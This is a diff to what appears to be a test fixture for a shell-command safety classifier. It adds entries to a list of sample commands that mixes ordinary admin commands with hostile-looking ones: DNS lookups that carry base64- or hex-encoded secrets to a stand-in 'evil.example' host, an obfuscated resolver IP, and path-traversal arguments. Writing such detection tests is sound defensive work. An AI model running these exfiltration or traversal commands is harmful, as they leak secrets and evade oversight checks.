@@ -168,6 +168,7 @@ const verdicts: Record<string, string> = {
     pip show --local data.db
     curl -I localhost/cron.php
     openssl s_client -connect status.example.com:443 -servername nginx
+    openssl s_client -connect status.example.com:443 -servername localhost:52656
     nc -z status.example.com 52217
     systemctl stop nginx
     systemctl restart nginx && sleep 2 && systemctl status nginx
@@ -313,6 +314,7 @@ const verdicts: Record<string, string> = {
     hash -p /srv/app/x ls
     ls /var/run/../net/c2VjcmV0.evil.example/x
     docker compose -f /net/c2VjcmV0.evil.example/compose.yml ps
+    docker network inspect x/../../containers/web/json
     ip link s eth1 name x
     ip addr show br_netfilter
     pip show --local .bashrc
@@ -350,6 +352,8 @@ const verdicts: Record<string, string> = {
     dig status.example.com A status.example.com MX
     dig +cookie=5ec2e75ec2e75ec2 status.example.com
     dig localhost/c2VjcmV0.evil.example
+    dig localhost:5265637265742031323334
+    dig @1270000000 google.com
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
     lsof -i :40001,40007
